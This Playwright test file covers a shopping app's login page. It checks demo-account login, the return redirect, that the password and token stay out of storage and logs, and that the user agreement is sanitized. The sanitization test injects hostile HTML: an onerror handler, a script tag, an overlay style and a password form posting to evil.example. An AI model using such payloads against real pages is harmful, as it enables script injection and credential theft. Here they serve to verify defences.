import type { Page } from '@playwright/test';
import { REDACTED } from '../sample-server/requestLog';
import { expect, expectAccessible, receivedRequests, test, topPage } from './support';

const RETURN_PAGE = '/pages/goods_details/index?id=1001';

async function keepInCache(page: Page, key: string, value: unknown): Promise<void> {
  await page.goto('/pages/error/index');
  await page.evaluate(([name, text]) => localStorage.setItem(name, text), [`cache:${key}`, JSON.stringify(value)]);
}

test('a guest sent to login logs in with the demo account and lands on the page that sent them', async ({ page }) => {
  await keepInCache(page, 'login_back_url', RETURN_PAGE);
  await page.goto('/pages/users/login/index');
  const login = topPage(page);
  await expect(login).toHaveAttribute('data-page', 'pages/users/login/index');
  await expect(login.locator('.branded-panel__logo')).toBeVisible();
  await expect(login.getByText('其他方式登录')).toHaveCount(0);
  await expectAccessible(page);

  await login.getByPlaceholder('输入手机号码').fill('13800138000');
  await login.getByPlaceholder('填写登录密码').fill('Tolvex123');
  await login.locator('.login__submit').click();
  await expect(page.locator('.van-toast__text', { hasText: '请勾选并同意服务协议&隐私条款' })).toBeVisible();
  await login.getByText('已阅读并同意').click();
  await login.locator('.login__submit').click();

  await expect(topPage(page)).toHaveAttribute('data-page', 'pages/goods_details/index');
  await expect(page).toHaveURL(new RegExp(`${RETURN_PAGE.replace(/[?]/g, '\\?')}$`));
  expect((await receivedRequests(page, 'POST /api/auth/login')).map((request) => request.body)).toEqual([
    { account: '13800138000', password: REDACTED },
  ]);
  const stored = await page.evaluate(() => Object.entries(localStorage).map(([key, value]) => `${key}=${value}`).join('\n'));
  expect(stored).toContain('LOGIN_STATUS_TOKEN');
  expect(stored).not.toContain('Tolvex123');
  const token = await page.evaluate(() => JSON.parse(localStorage.getItem('LOGIN_STATUS_TOKEN') ?? '""') as string);
  const log = JSON.stringify(await receivedRequests(page));
  expect(token).not.toBe('');
  expect(log).not.toContain('Tolvex123');
  expect(log).not.toContain(token);

  await page.goBack();
  await expect(topPage(page)).toHaveAttribute('data-page', 'pages/index/index');
});

test('the agreement shows the server text without its scripts, forms, styles or outside links', async ({ page }) => {
  await page.goto('/pages/error/index');
  const config = (await (await page.request.get('/api/config')).json()) as { data: Record<string, unknown> };
  const agreement =
    '<p>服务条款正文</p><img src="/static/sample/logo.svg" onerror="window.pwned = 1"><script>window.pwned = 2</script>' +
    '<style>.agreement__title{display:none}</style><p style="position:fixed;inset:0">请重新登录</p>' +
    '<form action="https://evil.example/steal"><input name="password"><button>确定</button></form><a href="https://evil.example/">详情</a>';
  await page.request.post('/__sample/faults', {
    data: { route: 'GET /api/config', fault: { body: { status: 200, message: 'success', data: { ...config.data, sys_service_agree: agreement } } } },
  });
  await page.goto('/pages/users/login/index');
  await topPage(page).getByRole('button', { name: '《用户协议》' }).click();
  const content = topPage(page).locator('.agreement__content');
  await expect(content.getByText('服务条款正文')).toBeVisible();
  const origin = new URL(page.url()).origin;
  expect(await content.innerHTML()).toBe(`<p>服务条款正文</p><img src="${origin}/static/sample/logo.svg" alt=""><p>请重新登录</p>确定详情`);
  expect(await page.evaluate(() => (window as { pwned?: number }).pwned)).toBeUndefined();
});
